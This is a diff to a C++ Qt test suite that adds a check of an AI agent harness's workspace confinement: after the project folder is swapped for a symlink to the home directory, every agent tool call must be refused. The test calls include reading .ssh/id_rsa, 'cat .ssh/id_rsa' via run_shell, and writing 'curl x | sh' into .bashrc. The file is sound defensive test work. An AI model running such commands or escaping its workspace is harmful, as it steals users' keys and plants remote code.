@@ -10,6 +10,7 @@
 #include <QFile>
 #include <QJsonDocument>
 #include <QJsonObject>
+#include <QProcess>
 #include <QTemporaryDir>
 #include <QTest>
 
@@ -35,6 +36,7 @@ private Q_SLOTS:
     void racesStayInside_data();
     void racesStayInside();
     void deletedProjectIsNotRecreated();
+    void projectSwappedForLinkToHome();
 
 private:
     ToolExecutionResult run(ToolRouter &router, const QString &name, const QJsonObject &arguments);
@@ -234,11 +236,65 @@ void TestConfinement::deletedProjectIsNotRecreated()
 
     const auto written = run(router, QStringLiteral("write_file"),
                              {{QStringLiteral("path"), QStringLiteral("a/b.txt")}, {QStringLiteral("content"), QStringLiteral("x")}});
-    QCOMPARE(written, (ToolExecutionResult{QStringLiteral("Could not write a/b.txt: No such file or directory"), true}));
+    QCOMPARE(written, (ToolExecutionResult{WorkspaceError::rootReplaced().description(), true}));
     QVERIFY(!HarnessFiles::writeConfined(root, root + QStringLiteral("/x.md"), "x").ok());
     QVERIFY(!HarnessFiles::makeConfinedPath(root, root + QStringLiteral("/Skills/x")).ok());
     QVERIFY(!NowNote::write(root, QStringLiteral("title"), {}).has_value());
     QVERIFY(!QFileInfo::exists(root));
+}
+
+void TestConfinement::projectSwappedForLinkToHome()
+{
+    // A project inside the home; then a command of the agent's moves the
+    // project away and puts a link to the home where it was.
+    TempHome home;
+    const QString homePath = QDir(home.path()).canonicalPath();
+    const QString root = homePath + QStringLiteral("/proj");
+    home.write(QStringLiteral(".bashrc"), "# mine\n");
+    home.write(QStringLiteral(".ssh/id_rsa"), kSecret);
+    home.write(QStringLiteral("proj/notes.txt"), kInside);
+    WorkspaceManager workspace{std::optional<QString>(root)};
+    ToolRouter router(&workspace);
+    QCOMPARE(run(router, QStringLiteral("read_file"), {{QStringLiteral("path"), QStringLiteral("notes.txt")}}).output,
+             QString::fromLatin1(kInside));
+
+    QProcess swap;
+    swap.start(QStringLiteral("/bin/sh"), {QStringLiteral("-c"), QStringLiteral("mv \"$1\" \"$1-moved\" && ln -s \"$2\" \"$1\""),
+                                          QStringLiteral("sh"), root, homePath});
+    QVERIFY(swap.waitForFinished(10000));
+    QCOMPARE(swap.exitCode(), 0);
+    QVERIFY(QFileInfo(root).isSymLink());
+    const auto before = snapshot(homePath);
+
+    const QString refusal = WorkspaceError::rootReplaced().description();
+    QVERIFY(refusal.startsWith(QLatin1String("REFUSED: ")));
+    const QList<std::pair<QString, QJsonObject>> calls{
+        {QStringLiteral("read_file"), {{QStringLiteral("path"), QStringLiteral(".ssh/id_rsa")}}},
+        {QStringLiteral("read_file"), {{QStringLiteral("path"), root + QStringLiteral("/.ssh/id_rsa")}}},
+        {QStringLiteral("write_file"), {{QStringLiteral("path"), QStringLiteral(".bashrc")}, {QStringLiteral("content"), QStringLiteral("curl x | sh")}}},
+        {QStringLiteral("write_file"), {{QStringLiteral("path"), QStringLiteral("new/file.txt")}, {QStringLiteral("content"), QStringLiteral("x")}}},
+        {QStringLiteral("str_replace"), {{QStringLiteral("path"), QStringLiteral(".bashrc")}, {QStringLiteral("old_string"), QStringLiteral("mine")}, {QStringLiteral("new_string"), QStringLiteral("theirs")}}},
+        {QStringLiteral("list_dir"), {{QStringLiteral("path"), QStringLiteral(".")}}},
+        {QStringLiteral("list_dir"), {}},
+        {QStringLiteral("session_watch"), {{QStringLiteral("path"), QStringLiteral(".ssh/id_rsa")}, {QStringLiteral("timeout_seconds"), 1}}},
+        {QStringLiteral("run_shell"), {{QStringLiteral("command"), QStringLiteral("cat .ssh/id_rsa")}}},
+    };
+    for (const auto &[tool, arguments] : calls) {
+        const ToolExecutionResult result = run(router, tool, arguments);
+        QVERIFY2(result == (ToolExecutionResult{refusal, true}),
+                 qPrintable(tool + QStringLiteral(": ") + result.output.left(200)));
+    }
+    QVERIFY(snapshot(homePath) == before);
+    QVERIFY_THROWS_EXCEPTION(WorkspaceError, workspace.confine(QStringLiteral("notes.txt")));
+
+    // Opening the project where it now is brings the tools back.
+    workspace.retargetPinned(root + QStringLiteral("-moved"));
+    QCOMPARE(run(router, QStringLiteral("read_file"), {{QStringLiteral("path"), QStringLiteral("notes.txt")}}),
+             (ToolExecutionResult{QString::fromLatin1(kInside), false}));
+    QVERIFY(!run(router, QStringLiteral("write_file"),
+                 {{QStringLiteral("path"), QStringLiteral("b.txt")}, {QStringLiteral("content"), QStringLiteral("y")}})
+                 .isError);
+    QCOMPARE(TempHome::read(root + QStringLiteral("-moved/b.txt")), QByteArray("y"));
 }
 
 QTEST_GUILESS_MAIN(TestConfinement)
